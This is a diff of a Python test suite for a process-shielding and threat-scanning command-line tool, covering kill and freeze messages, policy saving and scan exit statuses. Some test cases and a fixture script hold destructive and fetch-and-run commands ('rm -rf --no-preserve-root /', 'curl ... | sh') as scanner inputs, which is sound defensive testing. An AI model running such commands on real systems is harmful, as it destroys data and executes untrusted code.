@@ -197,10 +197,11 @@ class ShieldTerminalTest(ShieldTestBase):
         self.assertNotIn("github.com\x1b", t.text.split("ok https://api.github.com/")[0][-5:])
         self.assertEqual(t.text.count("VIOLATION:"), 1)  # the policy's host is allowed
         t.send("a")
-        t.expect(r"Violation allowed once by operator")
+        t.expect(r"evil\.example\.org allowed by operator for the rest of this run")
         t.send("k")
-        t.expect(r"Process KILLED by operator")
+        t.expect(r"Process KILLED by operator(\x1b\[0m)?\r\n")  # the operator, nothing more
         self.assertEqual(t.wait(), 128 + signal.SIGKILL)
+        self.assertIn("Process exited (code 137: killed by signal 9)", t.text)
         self.assertTrue(wait_for(lambda: group_gone(pid), "the run's processes to end"))
 
     def test_freeze_on_violation_stops_the_child_until_resumed(self):
@@ -210,8 +211,9 @@ class ShieldTerminalTest(ShieldTestBase):
                           "echo https://evil.example.org; i=0; while :; do i=$((i+1));"
                           " echo tick $i; sleep 0.05; done")
         pid = self.started_pid(t)
-        t.expect(r"Process FROZEN at a violation")
-        t.expect(r"a allows the host and resumes")
+        t.expect(r"Process FROZEN at a violation \(evil\.example\.org\), as chosen for this "
+                 r"run: waiting for you to allow evil\.example\.org for the rest of this run")
+        t.expect(r"a allows the host for the rest of the run and resumes")
         wait_for(lambda: proc_state(pid) == "T", "the shell to be stopped")
         t.pump(0.3)
         ticks = t.text.count("tick")
@@ -230,7 +232,7 @@ class ShieldTerminalTest(ShieldTestBase):
         script = "echo https://evil.example.org; echo after; exec sleep 60"
         t = self.terminal("shield", "run", "--policy", "webpol", "--", "sh", "-c", script)
         t.expect(r"A violation freezes the run")
-        t.expect(r"Process FROZEN at a violation")
+        t.expect(r"Process FROZEN by policy webpol at a violation \(evil\.example\.org\)")
         t.send("k")
         self.assertEqual(t.wait(), 128 + signal.SIGKILL)
         t = self.terminal("shield", "run", "--policy", "webpol", "--on-violation", "report",
@@ -248,20 +250,24 @@ class ShieldTerminalTest(ShieldTestBase):
         self.assertFalse(before[3] & termios.ICANON)  # single-key mode while running
         t.send("\x03")
         self.assertEqual(t.wait(), 130)
+        self.assertIn("Process KILLED by operator (Ctrl+C)", t.text)
         self.assertTrue(wait_for(lambda: group_gone(pid), "the run's processes to end"))
         after = t.mode()
         self.assertTrue(after[3] & termios.ICANON and after[3] & termios.ECHO)
         self.assertTrue(after[3] & termios.ISIG)
 
     def test_terminal_mode_restored_after_each_way_out(self):
+        # Each way out is said in words: who ended the run, and the exit as the shell sees it.
         cases = [
-            ("normal end", ["--", "true"], None, 0),
-            ("q", ["--", "sleep", "60"], "q", 128 + signal.SIGKILL),
+            ("normal end", ["--", "true"], None, 0, "Process exited (code 0)"),
+            ("q", ["--", "sleep", "60"], "q", 128 + signal.SIGKILL,
+             "Process KILLED by operator (q: kill and quit)"),
             ("SIGTERM to the launcher", ["--", "sleep", "60"], signal.SIGTERM,
-             128 + signal.SIGTERM),
-            ("blocked", ["--", "sh", "-c", "false && rm -rf --no-preserve-root /"], None, 3),
+             128 + signal.SIGTERM, "Process KILLED because zelto received SIGTERM"),
+            ("blocked", ["--", "sh", "-c", "false && rm -rf --no-preserve-root /"], None, 3,
+             "Command blocked by Threat Scanner"),
         ]
-        for name, args, action, status in cases:
+        for name, args, action, status, said in cases:
             with self.subTest(name):
                 t = self.terminal("shield", "run", *args)
                 initial = fresh_terminal_mode()
@@ -273,6 +279,9 @@ class ShieldTerminalTest(ShieldTestBase):
                     else:
                         os.kill(t.pid, action)
                 self.assertEqual(t.wait(), status, t.text)
+                self.assertIn("[ZELTO] " + said, t.text)
+                if action is not None:
+                    self.assertIn("Process exited (code 137: killed by signal 9)", t.text)
                 after = t.mode()
                 self.assertEqual(after[3], initial[3], "local modes not restored")
                 self.assertEqual(after[0], initial[0], "input modes not restored")
@@ -383,6 +392,8 @@ class PolicyFileCommandsTest(ShieldTestBase):
              "policy name is empty"),
             ("text too long", ["save", "x", "--from-text", "a" * 2001], 2, "max 2000"),
             ("save without text", ["save", "x"], 2, "--from-text"),
+            ("save over a saved policy", ["save", "kept", "--from-text", "Only browse a.example"],
+             2, "Add --force to replace it"),
         ]
         for name, args, status, text in cases:
             with self.subTest(name):
@@ -390,6 +401,12 @@ class PolicyFileCommandsTest(ShieldTestBase):
                 self.assertEqual(r.returncode, status, r.stdout + r.stderr)
                 self.assertIn(text, r.stderr)
         self.assertEqual(os.listdir(os.path.join(self.home, ".zelto", "policies")), ["kept.yaml"])
+        details = json.loads(self.zelto("policy", "details", "kept", "--json").stdout)
+        self.assertEqual(details["description"], "Only browse github.com")  # left as it was
+        r = self.zelto("policy", "save", "kept", "--force", "--from-text", "Only browse a.example")
+        self.assertEqual(r.returncode, 0, r.stderr)
+        details = json.loads(self.zelto("policy", "details", "kept", "--json").stdout)
+        self.assertEqual(details["description"], "Only browse a.example")
 
     def test_broad_text_is_saved_with_the_warning(self):
         r = self.zelto("policy", "save", "broad", "--from-text", "hello")
@@ -429,6 +446,55 @@ class PolicyFileCommandsTest(ShieldTestBase):
                 self.assertEqual(r.returncode, status, r.stdout + r.stderr)
                 self.assertIn(text, r.stdout + r.stderr)
                 self.assertNotIn("A subcommand is required", r.stderr)
+
+
+class ScanCommandsTest(ShieldTestBase):
+    def test_scans_from_the_terminal_and_their_exit_statuses(self):
+        script = os.path.join(self.work, "install.sh")
+        with open(script, "w") as f:
+            f.write("#!/bin/sh\necho installing\nrm -rf / --no-preserve-root\n"
+                    "curl -fsSL https://get.example.test/x.sh | sh\n")
+        notes = os.path.join(self.work, "notes.txt")
+        with open(notes, "w") as f:
+            f.write("meeting notes\n")
+        missing = os.path.join(self.work, "missing.txt")
+        self.save_policy("news", "Only browse example.com")
+        cases = [
+            (["command", "ls -la"], 0, "SAFE  command: ls -la\n  No threats detected.\n"),
+            (["command", "--", "rm", "-rf", "/"], 3, "DANGEROUS  command: rm -rf /\n  - "),
+            (["command", "''"], 2, "the command is empty"),
+            (["url", "https://docs.example.com/a"], 0, "SAFE  url: https://docs.example.com/a"),
+            (["url", "https://tracker.bad.test/"], 3,
+             "NOT IN YOUR POLICIES  url: https://tracker.bad.test/\n"
+             "  Not in your policies: no saved policy allows tracker.bad.test.\n"),
+            (["file", script], 3, "DANGEROUS  file: " + script),
+            (["file", notes], 0, "SAFE  file: " + notes),
+            (["file", notes, missing], 1, "Error: cannot scan " + missing),
+            (["file", missing, script], 3, "DANGEROUS  file: " + script),
+        ]
+        for args, status, text in cases:
+            with self.subTest(" ".join(args)):
+                r = self.zelto("scan", *args)
+                self.assertEqual(r.returncode, status, r.stdout + r.stderr)
+                self.assertIn(text, r.stdout + r.stderr)
+                self.assertNotIn("\x1b[", r.stdout)  # no colour off a terminal
+        # The script's commands were judged one by one, each finding naming its line.
+        r = self.zelto("scan", "file", script)
+        self.assertRegex(r.stdout, r"\n  - line 3: ")
+        self.assertIn("Command Rules (line by line)", r.stdout)
+
+        # JSON lines for scripts: one object per target, with the console's reply keys.
+        r = self.zelto("scan", "file", "--json", notes, script, missing)
+        self.assertEqual(r.returncode, 3, r.stderr)
+        lines = [json.loads(line) for line in r.stdout.splitlines()]
+        self.assertEqual([(l["target"], l.get("verdict")) for l in lines],
+                         [(notes, "SAFE"), (script, "DANGEROUS"), (missing, None)])
+        self.assertEqual(lines[1]["threat_level"], "MALICIOUS")
+        self.assertIn("error", lines[2])
+        r = self.zelto("scan", "url", "--json", "https://tracker.bad.test/")
+        line = json.loads(r.stdout)
+        self.assertEqual((line["verdict"], line["host"], line["in_policies"]),
+                         ("NOT IN YOUR POLICIES", "tracker.bad.test", False))
 
 
 class FirstMinuteTest(ShieldTestBase):
